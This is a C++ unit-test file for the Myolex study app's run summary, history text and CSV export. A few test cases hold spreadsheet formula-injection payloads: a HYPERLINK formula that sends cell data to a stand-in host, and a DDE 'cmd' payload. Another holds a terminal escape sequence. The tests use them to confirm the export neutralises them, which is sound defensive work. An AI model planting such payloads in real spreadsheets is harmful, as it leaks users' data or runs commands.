// The texts printed in the shell: the summary after a study run, "--history" and "--history --csv".
#include <gtest/gtest.h>
#include <stdlib.h>
#include <time.h>

#include <algorithm>

#include "study/study.h"

namespace myolex::study {
namespace {

// Times are shown in local time: the tests run in UTC.
class StudyTexts : public ::testing::Test {
 protected:
  void SetUp() override {
    setenv("TZ", "UTC", 1);
    tzset();
  }
};

constexpr std::int64_t kDay = 24 * 60 * 60;
constexpr std::int64_t kStart = 1'800'000'000;  // 2027-01-15 08:00 UTC

AnswerRecord At(std::int64_t time, std::int64_t run, int number, bool right) {
  return {.unixTime = time,
          .number = number,
          .questionId = "q" + std::to_string(number),
          .choice = right ? 2 : 4,
          .right = right,
          .seconds = 3.25,
          .run = run};
}

const QuestionTexts kQuestions = {
    {3, "What is the origin of the sartorius muscle?"},
    {12, "Insertion of   the\ngracilis"},
    {90, "Which \"nerve\", if any, supplies deltoid?"},
    {160, "Kurzer Text mit \xc3\xa4 und einem sehr langen Ende, das abgeschnitten wird"},
    {161, "Evil \x1b[2J text"}};

// Two earlier runs and this one.
std::vector<AnswerRecord> History() {
  return {At(kStart, 1, 3, false),
          At(kStart + 10, 1, 12, true),
          At(kStart + 20, 1, 3, false),
          At(kStart + kDay, 2, 3, true),
          At(kStart + kDay + 5, 2, 90, false),
          At(kStart + kDay + 9, 2, 161, false),
          At(kStart + kDay + 9, 2, 160, true)};
}

TEST_F(StudyTexts, SummaryAfterARun) {
  const std::vector<AnswerRecord> thisRun = {
      At(kStart + 2 * kDay, 3, 3, false), At(kStart + 2 * kDay + 4, 3, 12, true),
      At(kStart + 2 * kDay + 8, 3, 90, true), At(kStart + 2 * kDay + 9, 3, 160, false)};
  std::vector<AnswerRecord> history = History();
  history.insert(history.end(), thisRun.begin(), thisRun.end());  // kept as they were judged
  EXPECT_EQ(SummaryText(thisRun, history, 3, kQuestions),
            "Myolex study summary\n"
            "This run: 2 of 4 right (50%)\n"
            "  Lower Extremity O&I    1 of 2 right (50%)\n"
            "  Upper Extremity O&I    1 of 1 right (100%)\n"
            "  Random Questions       0 of 1 right (0%)\n"
            "Missed most often:\n"
            "  #3    3 times   What is the origin of the sartorius muscle?\n"
            "  #90   1 time    Which \"nerve\", if any, supplies deltoid?\n"
            "  #160  1 time    Kurzer Text mit ä und einem sehr langen Ende, das…\n"
            "  #161  1 time    Evil <U+001B>[2J text\n"
            "Last runs:\n"
            "  2027-01-15 08:00  ██████▋               33% of 3\n"
            "  2027-01-16 08:00  ██████████            50% of 4\n"
            "  2027-01-17 08:00  ██████████            50% of 4\n");
}

TEST_F(StudyTexts, SummaryWithoutAHistory) {
  // The history could not be read: this run alone, its answers not yet in any run.
  const std::vector<AnswerRecord> thisRun = {At(kStart, 0, 12, true), At(kStart + 1, 0, 12, true),
                                             At(kStart + 2, 0, 3, true)};
  EXPECT_EQ(SummaryText(thisRun, {}, 0, kQuestions),
            "Myolex study summary\n"
            "This run: 3 of 3 right (100%)\n"
            "  Lower Extremity O&I    3 of 3 right (100%)\n"
            "Missed most often: none\n"
            "Last runs:\n"
            "  2027-01-15 08:00  ████████████████████ 100% of 3\n");
  EXPECT_EQ(SummaryText({}, {}, 0, kQuestions),
            "Myolex study summary\n"
            "This run: no questions answered\n"
            "Missed most often: none\n");
}

TEST_F(StudyTexts, BarsInEighthsOrInWholeCellsOfAscii) {
  struct Case {
    int right, asked;
    const char* bar;
    const char* ascii;  // where the locale is not UTF-8
  };
  const Case cases[] = {{0, 5, "                    ", "                    "},
                        {1, 160, "▏                   ", "                    "},
                        {1, 3, "██████▋             ", "#######             "},
                        {1, 8, "██▌                 ", "###                 "},
                        {5, 5, "████████████████████", "####################"}};
  for (const Case& c : cases) {
    std::vector<AnswerRecord> run;
    for (int i = 0; i < c.asked; ++i) run.push_back(At(kStart, 0, 1, i < c.right));
    for (const Charset charset : {Charset::kUtf8, Charset::kAscii}) {
      const std::string text = SummaryText(run, {}, 0, {}, charset);
      const std::string line = text.substr(text.rfind("08:00  ") + 7);
      const std::string bar = charset == Charset::kUtf8 ? c.bar : c.ascii;
      EXPECT_EQ(line.substr(0, bar.size() + 1), bar + " ") << c.right << "/" << c.asked;
    }
  }
  // In ASCII the question cut short ends in "...", and nothing but the data is outside ASCII.
  const std::string ascii = HistoryText({At(kStart, 1, 160, false), At(kStart, 1, 3, false)},
                                        kQuestions, Charset::kAscii);
  EXPECT_NE(
      ascii.find("  #160  1 time    Kurzer Text mit \xc3\xa4 und einem sehr langen Ende, das...\n"),
      std::string::npos)
      << ascii;
  const std::string rest =
      ascii.substr(0, ascii.find("Kurzer")) + ascii.substr(ascii.find("das..."));
  EXPECT_TRUE(std::all_of(rest.begin(), rest.end(), [](char ch) { return (ch & 0x80) == 0; }))
      << rest;
}

TEST_F(StudyTexts, HistoryText) {
  EXPECT_EQ(HistoryText(History(), kQuestions),
            "Myolex study history: 7 answers in 2 runs, 2027-01-15 to 2027-01-16\n"
            "All runs: 3 of 7 right (43%)\n"
            "  Lower Extremity O&I    2 of 4 right (50%)\n"
            "  Upper Extremity O&I    0 of 1 right (0%)\n"
            "  Random Questions       1 of 2 right (50%)\n"
            "Missed most often:\n"
            "  #3    2 times   What is the origin of the sartorius muscle?\n"
            "  #90   1 time    Which \"nerve\", if any, supplies deltoid?\n"
            "  #161  1 time    Evil <U+001B>[2J text\n"
            "Last runs:\n"
            "  2027-01-15 08:00  ██████▋               33% of 3\n"
            "  2027-01-16 08:00  ██████████            50% of 4\n");
  EXPECT_EQ(HistoryText({}, kQuestions),
            "Myolex study history: no answers kept yet for this question bank\n");
}

TEST_F(StudyTexts, AClockMovedBackKeepsOneOrderOfRunsAndTakesFirstAndLastByTime) {
  // Run 3 is dated before the two kept before it. The header once named the first and the last
  // answer kept ("2027-01-15 to 2026-03-21"), and the summary put this run last where
  // --history sorted the runs by date.
  const std::vector<AnswerRecord> thisRun = {At(kStart - 300 * kDay, 3, 12, true)};
  std::vector<AnswerRecord> history = {At(kStart, 1, 3, false), At(kStart + 1, 1, 12, true),
                                       At(kStart + 200 * kDay, 2, 3, true)};
  history.insert(history.end(), thisRun.begin(), thisRun.end());
  const std::string shown = HistoryText(history, kQuestions);
  EXPECT_EQ(shown.substr(0, shown.find('\n')),
            "Myolex study history: 4 answers in 3 runs, 2026-03-21 to 2027-08-03");
  auto runLines = [](const std::string& text) {
    std::string lines = text.substr(text.find("Last runs:\n"));
    std::string dates;  // the date of each line, in order
    for (std::size_t at = lines.find("\n  "); at != std::string::npos;
         at = lines.find("\n  ", at + 1)) {
      dates += lines.substr(at + 3, 10) + " ";
    }
    return std::make_pair(lines, dates);
  };
  const auto [summaryLines, summaryDates] = runLines(SummaryText(thisRun, history, 3, kQuestions));
  const auto [historyLines, historyDates] = runLines(shown);
  EXPECT_EQ(historyDates, "2027-01-15 2027-08-03 2026-03-21 ");  // the order they were kept
  EXPECT_EQ(summaryLines, historyLines);
}

TEST_F(StudyTexts, RunsKeptByTwoProgramsAtOnceAreCountedAndShownWhole) {
  // The texts gather one answer at a time and hold only the last runs: run 2 answers again
  // after eight runs numbered above it (never shown, still one run), run 9 after run 10 (shown
  // with both answers); run 0 (none) and a damaged file's run -5 are runs too.
  std::vector<AnswerRecord> history = {At(kStart + 2 * kDay, 2, 3, true), At(kStart, 0, 3, false),
                                       At(kStart - 5 * kDay, -5, 3, false)};
  for (int run : {1, 3, 4, 5, 6, 7, 8, 9, 10}) {
    history.push_back(At(kStart + run * kDay, run, 3, run != 9));
  }
  history.push_back(At(kStart + 11 * kDay, 2, 3, false));
  history.push_back(At(kStart + 12 * kDay, 9, 3, true));
  const std::string text = HistoryText(history, kQuestions);
  EXPECT_EQ(text.substr(0, text.find('\n')),
            "Myolex study history: 14 answers in 12 runs, 2027-01-10 to 2027-01-27");
  EXPECT_EQ(text.substr(text.find("Last runs:")),
            "Last runs:\n"
            "  2027-01-18 08:00  ████████████████████ 100% of 1\n"
            "  2027-01-19 08:00  ████████████████████ 100% of 1\n"
            "  2027-01-20 08:00  ████████████████████ 100% of 1\n"
            "  2027-01-21 08:00  ████████████████████ 100% of 1\n"
            "  2027-01-22 08:00  ████████████████████ 100% of 1\n"
            "  2027-01-23 08:00  ████████████████████ 100% of 1\n"
            "  2027-01-24 08:00  ██████████            50% of 2\n"
            "  2027-01-25 08:00  ████████████████████ 100% of 1\n");
}

TEST_F(StudyTexts, HistoryCsv) {
  const std::vector<AnswerRecord> history = {At(kStart, 1, 90, false), At(kStart + 61, 1, 12, true),
                                             At(kStart + 62, 1, 400, true)};
  EXPECT_EQ(HistoryCsv(history, "abc123", kQuestions),
            "time,bank,run,number,question_id,choice,result,seconds,question\n"
            "2027-01-15T08:00:00Z,abc123,1,90,q90,4,wrong,3.2,"
            "\"Which \"\"nerve\"\", if any, supplies deltoid?\"\n"
            "2027-01-15T08:01:01Z,abc123,1,12,q12,2,right,3.2,\"Insertion of   the\ngracilis\"\n"
            "2027-01-15T08:01:02Z,abc123,1,400,q400,2,right,3.2,\n");
}

// A spreadsheet runs a cell that begins with "=", "+", "-" or "@" as a formula: such a text cell
// begins with "'" instead, which the spreadsheet shows as text. Tabs and carriage returns in a
// question are written as codes already.
TEST_F(StudyTexts, HistoryCsvCellsThatWouldRunAsFormulasAreText) {
  struct Case {
    std::string question, cell;
  };
  const Case cases[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\""},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"\tTabbed", "<U+0009>Tabbed"},
      {"\r=1", "<U+000D>=1"},
      {" =1 after a blank", " =1 after a blank"},
      {"What is 1+1=?", "What is 1+1=?"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.question);
    const std::string csv = HistoryCsv({At(kStart, 1, 7, true)}, "abc123", {{7, c.question}});
    EXPECT_EQ(csv.substr(csv.find('\n') + 1),
              "2027-01-15T08:00:00Z,abc123,1,7,q7,2,right,3.2," + c.cell + "\n");
  }
  AnswerRecord hostile = At(kStart, 1, 7, true);
  hostile.bank = "=1+1";
  hostile.questionId = "-id";
  const std::string csv = HistoryCsv({hostile}, "abc123", {});
  EXPECT_EQ(csv.substr(csv.find('\n') + 1), "2027-01-15T08:00:00Z,'=1+1,1,7,'-id,2,right,3.2,\n");
}

TEST_F(StudyTexts, HistoryCsvTimesAroundDaysAndYears) {
  // The date is taken apart once a day and the time of day counted; times far out go through
  // the C library whole.
  const std::pair<std::int64_t, const char*> cases[] = {
      {-1, "1969-12-31T23:59:59Z"},
      {0, "1970-01-01T00:00:00Z"},
      {86'399, "1970-01-01T23:59:59Z"},
      {-86'400, "1969-12-31T00:00:00Z"},
      {-86'401, "1969-12-30T23:59:59Z"},
      {4'102'444'799, "2099-12-31T23:59:59Z"},
      {999'999'999'999, "33658-09-27T01:46:39Z"},
      {1'000'000'000'000, "33658-09-27T01:46:40Z"},
      {-1'000'000'000'000, "-29719-04-05T22:13:20Z"}};
  std::vector<AnswerRecord> history;
  std::string expected = "time,bank,run,number,question_id,choice,result,seconds,question\n";
  for (const auto& [time, text] : cases) {
    history.push_back(At(time, 1, 7, true));
    expected += std::string(text) + ",b,1,7,q7,2,right,3.2,\n";
  }
  EXPECT_EQ(HistoryCsv(history, "b", {}), expected);
}

TEST_F(StudyTexts, HistoryCsvWrittenInPiecesStopsAtTheFirstFailedWrite) {
  const QuestionTexts questions = {{7, std::string(300, 'x')}};
  std::vector<std::size_t> pieces;
  HistoryCsvWriter writer("b", questions, [&](std::string_view piece) {
    pieces.push_back(piece.size());
    return pieces.size() < 2;
  });
  for (int i = 0; i < 1000; ++i) writer.Add(At(kStart, 1, 7, true));  // about 350 KB
  EXPECT_FALSE(writer.Finish());
  ASSERT_EQ(pieces.size(), 2u);
  EXPECT_GE(pieces[0], 64u * 1024);
  EXPECT_LT(pieces[0], 65u * 1024);
}

}  // namespace
}  // namespace myolex::study
